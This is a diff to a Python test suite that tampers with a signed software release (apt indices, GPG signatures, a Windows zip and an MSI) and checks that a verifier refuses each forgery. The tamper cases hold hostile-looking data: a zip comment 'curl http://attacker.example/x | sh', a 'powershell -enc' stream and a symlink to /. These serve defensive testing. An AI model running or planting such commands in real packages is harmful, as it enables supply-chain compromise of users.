@@ -9,8 +9,10 @@ unsigned one as `make package` makes it), and the unsigned one must pass.
 With make_keys.sh's keys in the environment (RATECALC_*, TEST_*, GNUPGHOME). Exit status 0 when
 every case holds; otherwise each failure is named."""
 
+import gzip
 import hashlib
 import json
+import lzma
 import os
 import pathlib
 import shutil
@@ -147,6 +149,143 @@ def other_package(release, scratch):
         forged, *others)
 
 
+def resign_apt(release):
+    """apt's indices compressed again from the plain ones, Release's sizes and hashes made true
+    of them, and Release signed again with the publisher's key."""
+    dists = release / "apt" / "dists" / "stable"
+    for plain in dists.glob("main/binary-*/Packages"):
+        data = plain.read_bytes()
+        (plain.parent / "Packages.gz").write_bytes(gzip.compress(data, mtime=0))
+        (plain.parent / "Packages.xz").write_bytes(lzma.compress(data))
+    digests = {"MD5Sum": hashlib.md5, "SHA1": hashlib.sha1, "SHA256": hashlib.sha256}
+    lines, section = [], None
+    for line in (dists / "Release").read_text().splitlines():
+        if not line.startswith(" "):
+            section = line.rstrip(":") if line.rstrip(":") in digests else None
+        elif section:
+            name = line.split()[2]
+            data = (dists / name).read_bytes()
+            line = " %s %d %s" % (digests[section](data).hexdigest(), len(data), name)
+        lines.append(line)
+    (dists / "Release").write_text("\n".join(lines) + "\n")
+    sign_apt_release(dists)
+
+
+def sign_apt_release(dists):
+    key = os.environ["RATECALC_GPG_KEY"]
+    for option, out in (("--clearsign", "InRelease"), ("--detach-sign", "Release.gpg")):
+        run("gpg", "--batch", "--yes", "--local-user", key, "--armor", option, "--output",
+            dists / out, dists / "Release")
+
+
+def amd64_index(release):
+    return release / "apt" / "dists" / "stable" / "main" / "binary-amd64" / "Packages"
+
+
+def index_entry_changed(release, scratch):
+    index = amd64_index(release)
+    index.write_text(index.read_text().replace("Version: 1.0\n", "Version: 99.0\n").replace(
+        "Depends: libc6 (>= 2.14)\n", "Depends: libc6 (>= 2.14), openssh-server\n"))
+    resign_apt(release)
+
+
+def second_entry(release, scratch):
+    index = amd64_index(release)
+    entry = index.read_text().strip("\n")
+    index.write_text(entry + "\n\n" + entry.replace("Package: ratecalc\n",
+                                                    "Package: ratecalc-helper\n") + "\n")
+    resign_apt(release)
+
+
+def index_listed_twice(release, scratch):
+    dists = release / "apt" / "dists" / "stable"
+    text = (dists / "Release").read_text()
+    line = next(l for l in text.splitlines() if l.startswith(" ") and len(l.split()[0]) == 64
+                and l.endswith("main/binary-amd64/Packages"))
+    (dists / "Release").write_text(text.replace(line, " %s %s main/binary-amd64/Packages\n%s"
+                                                % ("0" * 64, line.split()[1], line)))
+    sign_apt_release(dists)
+
+
+def text_after_inrelease(release, scratch):
+    inrelease = release / "apt" / "dists" / "stable" / "InRelease"
+    inrelease.write_text(inrelease.read_text() + "Origin: someone else\n")
+
+
+def expired_key(release, scratch):
+    """The sums signed by a key of its own, which has since expired: FPR names that key."""
+    home = scratch / "expired-home"
+    home.mkdir(mode=0o700)
+    past = ["faketime", "-f", "-10d"]
+    env = dict(os.environ, GNUPGHOME=str(home))
+    subprocess.run(past + ["gpg", "--batch", "--pinentry-mode", "loopback", "--passphrase", "",
+                           "--quick-generate-key", "expired <expired@example.org>", "ed25519",
+                           "sign", "1d"], env=env, check=True, capture_output=True)
+    listed = subprocess.run(["gpg", "--batch", "--with-colons", "--list-keys"], env=env,
+                            check=True, capture_output=True, text=True).stdout
+    fpr = next(line.split(":")[9] for line in listed.splitlines() if line.startswith("fpr:"))
+    subprocess.run(past + ["gpg", "--batch", "--yes", "--local-user", fpr, "--armor",
+                           "--detach-sign", "--output", str(release / "SHA256SUMS.asc"),
+                           str(release / "SHA256SUMS")], env=env, check=True,
+                   capture_output=True)
+    keyring = subprocess.run(["gpg", "--batch", "--export", fpr], env=env, check=True,
+                             capture_output=True).stdout
+    for path in (release / "ratecalc-archive-keyring.gpg",
+                 release / "apt" / "ratecalc-archive-keyring.gpg"):
+        path.write_bytes(keyring)
+    subprocess.run(["gpgconf", "--kill", "gpg-agent"], env=env, capture_output=True)
+    return fpr
+
+
+def links_and_folders(release, scratch):
+    (release / "evil-root").symlink_to("/")
+    (release / "apt" / "empty").mkdir()
+
+
+def zip_comment(release, scratch):
+    with zipfile.ZipFile(only(release, "*-win64.zip"), "a") as archive:
+        archive.comment = b"curl http://attacker.example/x | sh"
+    resign(release)
+
+
+def unsigned_blob(release, scratch):
+    def change(members):
+        changed = []
+        for info, data in members:
+            if info.filename.endswith("/ratecalc.exe"):
+                (scratch / "in.exe").write_bytes(data)
+                run("osslsigncode", "add", "-addUnauthenticatedBlob", "-in", scratch / "in.exe",
+                    "-out", scratch / "blob.exe")
+                data = (scratch / "blob.exe").read_bytes()
+            changed.append((info, data))
+        return changed
+    rewrite_zip(only(release, "*-win64.zip"), change)
+    resign(release)
+
+
+def unmarked_stream(release, scratch):
+    """A stream named DigitalSignature without the mark of the signature's own, added to the
+    installer, which is signed again with the publisher's certificate: the signature covers
+    the stream, and only the comparison with the rebuild can find it."""
+    msi = only(release, "*-x64.msi")
+    bare = scratch / "bare.msi"
+    run("osslsigncode", "remove-signature", "-in", msi, "-out", bare)
+    (scratch / "DigitalSignature").write_text("powershell -enc ...\n")
+    subprocess.run(["msibuild", str(bare), "-a", "DigitalSignature", "DigitalSignature"],
+                   cwd=scratch, check=True, capture_output=True)
+    run(sys.executable, PACKAGING / "sign.py", "authenticode", bare)
+    shutil.copy(bare, msi)
+    resign(release)
+
+
+def sums_joined(release, scratch):
+    sums = release / "SHA256SUMS"
+    lines = sums.read_text().splitlines()
+    sums.write_text("\n".join(lines[:1] + [lines[1] + "\x1c" + lines[2]] + lines[3:]) + "\n")
+    (release / "SHA256SUMS.asc").unlink()
+    run(sys.executable, PACKAGING / "sign.py", "openpgp", sums)
+
+
 def extra_in_pool(release, scratch):
     pool = release / "apt" / "pool" / "main" / "r" / "ratecalc"
     shutil.copy(only(release, "*_armhf.deb"), pool / "ratecalc_0.9_armhf.deb")
@@ -172,9 +311,10 @@ def openpgp_only(unsigned, scratch):
     return release
 
 
-def verify(release, unsigned, stage, *given):
+def verify(release, unsigned, stage, *given, env=None):
     result = subprocess.run([sys.executable, str(HERE / "verify_release.py"), str(release),
-                             str(unsigned), str(stage), *given], capture_output=True, text=True)
+                             str(unsigned), str(stage), *given], capture_output=True, text=True,
+                            env=env)
     return result.returncode, result.stdout + result.stderr
 
 
@@ -190,11 +330,13 @@ def main():
           "package"]),
         ("an extra file in apt/pool", extra_in_pool,
          ["FAILED: apt/pool/main/r/ratecalc/ratecalc_0.9_armhf.deb: no index names it"]),
-        ("SHA256SUMS.asc garbage", garbage_signature, ["FAILED: SHA256SUMS.asc: gpgv: "]),
+        ("SHA256SUMS.asc garbage", garbage_signature,
+         ["FAILED: SHA256SUMS.asc: not one armoured signature and nothing else"]),
         ("SHA256SUMS.asc absent", no_signature,
          ["FAILED: SHA256SUMS.asc: absent: SHA256SUMS is not signed"]),
         ("the exe and the installer signed by an impostor with the publisher's subject",
-         impostor, ["FAILED: %s: ratecalc-" % only(signed, "*-win64.zip").name,
+         impostor, ["FAILED: %s: its signer's certificate is not CERT"
+                    % only(signed, "*-win64.zip").name,
                     "FAILED: %s: its signer's certificate is not CERT"
                     % only(signed, "*-x64.msi").name]),
         ("a second README.txt in the zip", duplicate_member,
@@ -202,6 +344,30 @@ def main():
         ("the installer's payload changed, and signed again with the publisher's certificate",
          lambda release, scratch: changed_payload(release, scratch, stage),
          ["FAILED: %s: its " % only(signed, "*-x64.msi").name]),
+        ("an index entry given another version and dependency, Release signed again",
+         index_entry_changed,
+         ["FAILED: apt/dists/stable/main/binary-amd64/Packages: its entry for "
+          "pool/main/r/ratecalc/ratecalc_1.0_amd64.deb is not that package's control file, "
+          "name, size and hashes: Depends, Version differ"]),
+        ("a second index entry for the same package file", second_entry,
+         ["FAILED: apt/pool/main/r/ratecalc/ratecalc_1.0_amd64.deb: named 2 times"]),
+        ("Release listing an index twice, a false hash first", index_listed_twice,
+         ["FAILED: apt/dists/stable/Release: Release lists main/binary-amd64/Packages twice"]),
+        ("text after InRelease's signature", text_after_inrelease,
+         ["FAILED: apt/dists/stable/InRelease: not one armoured signature and nothing else"]),
+        ("the sums signed by a key that has expired", expired_key,
+         ["FAILED: SHA256SUMS.asc: gpgv says EXPKEYSIG"]),
+        ("a link to / and an empty folder", links_and_folders,
+         ["FAILED: evil-root: a link, not a file", "FAILED: apt/empty/: an empty folder"]),
+        ("a comment in the zip", zip_comment,
+         ["FAILED: %s: its bytes outside its members" % only(signed, "*-win64.zip").name]),
+        ("an unsigned blob beside the program's signature", unsigned_blob,
+         ["FAILED: %s: its signature has 1 signers and unsigned attributes "
+          "1.3.6.1.4.1.42921.1.2.1" % only(signed, "*-win64.zip").name]),
+        ("a stream named DigitalSignature, without the mark, under a new signature",
+         unmarked_stream, ["FAILED: %s: its " % only(signed, "*-x64.msi").name]),
+        ("two lines of SHA256SUMS joined by a separator that is not a line feed", sums_joined,
+         ["FAILED: SHA256SUMS: line 2 is not a hash and a new file's name"]),
     ]
     failures = []
     with tempfile.TemporaryDirectory() as scratch:
@@ -211,8 +377,9 @@ def main():
             work.mkdir()
             release = work / "release"
             shutil.copytree(signed, release)
-            tamper(release, work)
-            status, said = verify(release, unsigned, stage, *keys)
+            other_key = tamper(release, work)
+            given = keys if not other_key else ["--fpr", other_key] + keys[2:]
+            status, said = verify(release, unsigned, stage, *given)
             lines = [next((line for line in said.splitlines() if line.startswith(start)), None)
                      for start in expected]
             if status != 1 or None in lines:
@@ -220,12 +387,16 @@ def main():
                     what, status, expected, said))
             else:
                 print("ok: %s is refused:\n    %s" % (what, "\n    ".join(lines)))
-        genuine = [("the genuine signed release", signed, keys),
+        # A SOURCE_DATE_EPOCH in the auditor's environment is not the release's time.
+        with_epoch = dict(os.environ, SOURCE_DATE_EPOCH="1700000000")
+        genuine = [("the genuine signed release", signed, keys, None),
+                   ("the genuine signed release, with another SOURCE_DATE_EPOCH set", signed,
+                    keys, with_epoch),
                    ("a release signed with OpenPGP alone", openpgp_only(unsigned, scratch),
-                    ["--fpr", fpr]),
-                   ("the unsigned release", unsigned, [])]
-        for what, release, given in genuine:
-            status, said = verify(release, unsigned, stage, *given)
+                    ["--fpr", fpr], None),
+                   ("the unsigned release", unsigned, [], None)]
+        for what, release, given, env in genuine:
+            status, said = verify(release, unsigned, stage, *given, env=env)
             if status != 0:
                 failures.append("%s: exit %d:\n%s" % (what, status, said))
             else:
